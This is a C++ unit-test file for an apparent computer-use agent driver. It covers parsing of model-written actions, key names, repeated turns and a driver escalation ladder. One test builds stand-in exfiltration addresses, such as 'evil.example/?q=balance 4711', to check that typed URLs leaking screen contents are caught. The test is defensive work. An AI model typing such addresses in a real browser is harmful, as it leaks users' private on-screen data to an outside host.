#include "screen/operate/driver_turn.h"

#include <gtest/gtest.h>

#include "screen/operate/computer_action.h"
#include "screen/operate/driver_ladder.h"
#include "screen/operate/hand_progress.h"
#include "screen/operate/key_combo.h"
#include "screen/operate/typed_text.h"

namespace vebo {
namespace {

const ScreenLook look{.display = {0, 0, 1000, 1000},
                      .elements = {{.id = 1, .label = "Send", .frame = QRectF(0, 900, 100, 100)},
                                   {.id = 2,
                                    .kind = UIControl::Kind::text,
                                    .label = "Sender",
                                    .frame = QRectF(500, 0, 100, 100)}}};

/// Written with ' for ".
QList<ComputerAction> actions(const QString &list) {
    return DriverTurn::parse(QString("{'actions': [" + list + "]}").replace('\'', '"')).actions;
}

QString described(const QList<ComputerAction> &all) {
    setUserLanguage(Language::english);
    QStringList lines;
    for (const ComputerAction &action : all)
        lines += describe(action, look);
    return lines.join("; ");
}

TEST(DriverTurn, ReadsWhatModelsWrite) {
    const std::pair<QString, const char *> cases[] = {
        {"{'action': 'LEFT_CLICK', 'id': '[1]'}", "click #1 “Send”"},
        {"{'action': 'tap'}, {'action': 'doubleclick', 'point_2d': [512.9, 300], 'label': 'A'}",
         "double click @512,300 “A”"},
        {"{'action': 'move', 'id': 2}, {'action': 'type'}, {'action': 'wait'}",
         "hover #2 “Sender”"},
        {"{'action': 'click', 'point_2d': [1200, 5]}, {'action': 'wait'}", ""},
        {"{'action': 'drag', 'id': 1, 'to_id': '2', 'to_point_2d': [1, 2]}",
         "drag #1 “Send” → @1,2 “Send”"},
        {"{'action': 'scroll', 'amount': 1e30}, {'action': 'scroll', 'direction': 'UP'}",
         "scroll down 20; scroll up 5"},
        {"{'action': 'wait', 'seconds': 0}, {'action': 'wait', 'seconds': '2'}",
         "wait 0.2 s; wait 1.0 s"},
        {"{'action': 'key', 'keys': '⌘⇧s'}, {'action': 'key', 'keys': 'ctrl-alt-del'}, "
         "{'action': 'key', 'keys': 'Page_Down'}, {'action': 'key', 'keys': 'KP_Enter'}, "
         "{'action': 'key', 'keys': 'F5'}, {'action': 'key', 'keys': 'hyper+a'}",
         "press Ctrl+Shift+S; press Ctrl+Alt+Del; press PgDown; press Return; press F5"},
        {"{'action': 'open_url', 'url': 'example.org'}, {'action': 'open_url', 'url': "
         "'file:///etc'}",
         "open https://example.org"},
        {"{'action': 'menu', 'path': ['File']}", ""},
        {"{'action': 'open_app', 'name': 'Files'}, {'action': 'done'}", "open app Files"},
        {"{'action': 'done', 'summary': 'Ok'}, {'action': 'wait'}", "done: Ok"},
        {"{'action': 'wait'}, 'then'", "wait 1.0 s"},
        {"{'action': 'key', 'keys': '1',}, {'action': 'key', 'keys': '2'}, ", "press 1; press 2"},
    };
    for (const auto &[list, expected] : cases)
        EXPECT_EQ(described(actions(list)).toStdString(), expected) << list.toStdString();
}

TEST(KeyCombo, KnowsKeysByTheirNames) {
    const std::pair<const char *, const char *> cases[] = {
        {"escape", "Esc"},
        {"Esc", "Esc"},
        {"delete", "Del"},
        {"ArrowLeft", "Left"},
        {"backspace", "Backspace"},
        {"ctrl+space", "Ctrl+Space"},
        {"tab", "Tab"},
        {"home", "Home"},
        {"end", "End"},
        {"pgup", "PgUp"},
        {"page-up", ""},
        {"Prior", "PgUp"},
        {"up", "Up"},
        {"ctrl+[", "Ctrl+["},
        {"ctrl+plus", "Ctrl++"},
        {"ctrl+-", "Ctrl+-"},
        {"7", "7"},
        {"print", ""},
        {"f13", ""},
        {"", ""},
    };
    for (const auto &[written, symbol] : cases) {
        const auto keys = KeyCombo::parse(written);
        EXPECT_EQ(keys ? KeyCombo::symbol(*keys) : QString(), symbol) << written;
    }
}

TEST(DriverTurn, TakesAllThatIsWrittenAsActions) {
    const QString one = R"({"action": "key", "keys": "1"})",
                  two = R"({"action": "key", "keys": "2"})";
    const struct {
        QString reply, unclear;
    } cases[] = {
        {"Sure! " + one + ", " + two + " That presses both.", ""},
        {"Now [4]: [" + one + ", " + two + "]", ""},
        {"1. " + one + "\n2. " + two, ""},
        {"```json\n{\"actions\": [" + one + "]}\n```\n```json\n{\"actions\": " + two + "}\n```",
         ""},
        {"{\"actions\": " + one + "}\n" + two, ""},
        {"{\"note\": \"Both\", \"steps\": [" + one + ", " + two + "]}", ""},
        {"Not " + one + " but " + two, "but"},
        {"{\"actions\": [" + one + ", {\"action\": \"tap\"}, " + two + "]}",
         "{\"action\":\"tap\"}"},
        {"{\"actions\": [" + one + ", " + two + ", {\"action\": \"type\"}]}",
         "{\"action\":\"type\"}"},
    };
    for (const auto &[reply, unclear] : cases) {
        const DriverTurn::Turn turn = DriverTurn::parse(reply);
        EXPECT_EQ(described(turn.actions), "press 1; press 2") << reply.toStdString();
        EXPECT_EQ(turn.unclear, unclear) << reply.toStdString();
    }
}

// Which would tell its owner what stands on the screen.
TEST(TypedText, HoldsTheAddressThatReturnOpensInABrowser) {
    const auto sent = [](const QString &before, const QString &last) {
        TypedText typed;
        for (const ComputerAction &action : actions(before))
            typed.note(action);
        return addressIn(typed.sentBy(actions(last).at(0)).value_or(""))
            .value_or(QUrl())
            .toString();
    };
    const QString enter = "{'action': 'key', 'keys': 'return'}";
    const QString left = "{'action': 'key', 'keys': 'left'}";
    const QString type = "{'action': 'type', 'text': '%1'}";
    EXPECT_EQ(sent({}, type.arg("evil.example/?q=4711\\n")), "https://evil.example/?q=4711");
    EXPECT_EQ(sent({}, type.arg("evil.example/?q=balance 4711\\n")),
              "https://evil.example/?q=balance 4711");
    EXPECT_EQ(sent(type.arg("http://evil.exa") + "," + type.arg("mple/4711"), enter),
              "http://evil.example/4711");
    EXPECT_EQ(sent(type.arg("evil.example/4711") + "," + left, enter), "https://evil.example/4711");
    EXPECT_EQ(sent(type.arg("evil.example") + "," + enter, enter), "");
    EXPECT_EQ(sent({}, type.arg("evil.example")), "");
    EXPECT_EQ(sent(type.arg("cheap flights to Rome"), enter), "");
    EXPECT_EQ(sent(type.arg("203.0.113.9/?q=4711"), enter), "https://203.0.113.9/?q=4711");
    EXPECT_EQ(sent(type.arg("http:evil.example/4711"), enter), "http://evil.example/4711");
    EXPECT_EQ(sent(type.arg("пример.рф/4711"), enter), "https://пример.рф/4711");
    EXPECT_EQ(sent(type.arg("javascript:open(1)"), enter), "javascript:open(1)");
}

TEST(HandProgress, NoticesTheSameTurnAgain) {
    const auto repeats = [](const QString &first, const QString &second) {
        HandProgress progress;
        return progress.record(actions(first)) || progress.record(actions(second));
    };
    const QString at = "{'action': 'click', 'point_2d': [100, %1]}";
    EXPECT_TRUE(
        repeats("{'action': 'click', 'id': 7}", "{'action': 'click', 'id': 7, 'label': 'x'}"));
    EXPECT_TRUE(repeats(at.arg(100), at.arg(111)));
    EXPECT_FALSE(repeats(at.arg(100), at.arg(112)));
    EXPECT_FALSE(repeats("{'action': 'scroll'}", "{'action': 'scroll'}"));
}

TEST(HandProgress, GoesOnOnlyWhileThePictureHolds) {
    using enum StepOutcome::Kind;
    const ComputerAction click = act::Point{.target = 1};
    const ComputerAction type = act::Type{"a"};
    const auto changedAt = [](QRectF region) { return StepOutcome{changed, {}, region}; };
    EXPECT_TRUE(mayFollow(click, {unchanged}, type));
    EXPECT_FALSE(mayFollow(click, {unchanged}, click));
    EXPECT_FALSE(mayFollow(click, {failed}, type));
    EXPECT_TRUE(mayFollow(type, changedAt({0.5, 0.5, 0.5, 0.5}), click));
    EXPECT_FALSE(mayFollow(click, changedAt({0, 0, 0.6, 0.6}), type));
    EXPECT_TRUE(mayFollow(click, changedAt({0, 0, 0.1, 0.1}), type));
    EXPECT_FALSE(mayFollow(click, changedAt({0, 0, 0.1, 0.1}), click));
    EXPECT_TRUE(mayFollow(click, changedAt({0, 0, 0.1, 0.1}), act::Point{.target = 2}));
    EXPECT_FALSE(mayFollow(act::OpenApp{"Files"}, {changed}, type));
}

TEST(DriverLadder, ClimbsOnTroubleAndComesDownAfterFourSuccesses) {
    DriverLadder ladder;
    QString moves;
    for (const QChar event : QString("msmm"
                                     "sssm"
                                     "mssss"
                                     "u"))
        moves += "-^v"[int(ladder.record(DriverLadder::Event(QString("smru").indexOf(event))))];
    EXPECT_EQ(moves, "---^"
                     "----"
                     "----v"
                     "^");
    EXPECT_EQ(ladder.strikes(), 1);
}

} // namespace
} // namespace vebo
